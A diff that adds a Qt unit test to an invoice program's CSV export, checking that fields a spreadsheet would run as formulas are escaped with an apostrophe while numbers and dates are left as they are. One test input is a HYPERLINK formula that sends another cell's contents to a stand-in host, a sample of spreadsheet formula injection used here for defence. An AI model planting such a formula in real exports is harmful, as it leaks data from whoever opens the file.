@@ -253,6 +253,49 @@ private slots:
         QCOMPARE(readDelimited(csv, separator)[1], QStringList({"Cliente", field}));
     }
 
+    // A text a spreadsheet would run as a formula (a link carrying other cells' contents, a sum) goes
+    // out as text, behind an apostrophe and quoted as any field; numbers as the program shows them, in
+    // the region's form, stay numbers, and texts merely holding '=' or a date stay as they are.
+    void csvFormulas_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<QChar>("separator");
+        QTest::addColumn<QString>("written");
+        const QString link = "=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver factura\")";
+        const QString linkWritten = "\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A1,\"\"Ver factura\"\")\"";
+        QTest::newRow("hyperlink, semicolons") << link << QChar(';') << linkWritten;
+        QTest::newRow("hyperlink, commas") << link << QChar(',') << linkWritten;
+        QTest::newRow("sum") << "=1+1" << QChar(';') << "'=1+1";
+        QTest::newRow("at") << "@SUM(A1:A9)" << QChar(';') << "'@SUM(A1:A9)";
+        QTest::newRow("plus") << "+1" << QChar(',') << "'+1";
+        QTest::newRow("minus, a formula of digits") << "-1+2" << QChar(',') << "'-1+2";
+        QTest::newRow("negative number") << "-4.50" << QChar(',') << "-4.50";
+        QTest::newRow("negative with groups") << "-1,234.50" << QChar(',') << "\"-1,234.50\"";
+        QTest::newRow("negative, decimal comma") << "-1.234,50" << QChar(';') << "-1.234,50";
+        QTest::newRow("negative, general form") << "-1.5E-20" << QChar(',') << "-1.5E-20";
+        QTest::newRow("dash") << "- guion" << QChar(';') << "'- guion";
+        QTest::newRow("dash alone") << "-" << QChar(';') << "'-";
+        QTest::newRow("tab") << "\t=1+1" << QChar(';') << "'\t=1+1";
+        QTest::newRow("carriage return") << "\r=1+1" << QChar(';') << "\"'\r=1+1\"";
+        QTest::newRow("empty") << "" << QChar(';') << "";
+        QTest::newRow("date") << "15/03/2026" << QChar(';') << "15/03/2026";
+        QTest::newRow("equals inside") << "Total = 5" << QChar(';') << "Total = 5";
+    }
+    void csvFormulas()
+    {
+        QFETCH(QString, field);
+        QFETCH(QChar, separator);
+        QFETCH(QString, written);
+        InvoiceDocument invoice;
+        invoice.title = "Factura 1";
+        invoice.header = {{"Cliente", field}};
+        invoice.tables = {{"Líneas", {"Descripción", "Importe"}, {false, true}, {360, 90}, {{field, "1"}}}};
+        const QString s(separator);
+        QCOMPARE(invoiceCsv(invoice, separator), "Factura 1\r\nCliente" + s + written +
+                                                     "\r\n\r\nLíneas\r\nDescripción" + s + "Importe\r\n" + written + s +
+                                                     "1\r\n");
+    }
+
     // The name the save dialog offers: the title as it stands where it can be a file's name, and
     // never a path into another folder.
     void suggestedName_data()
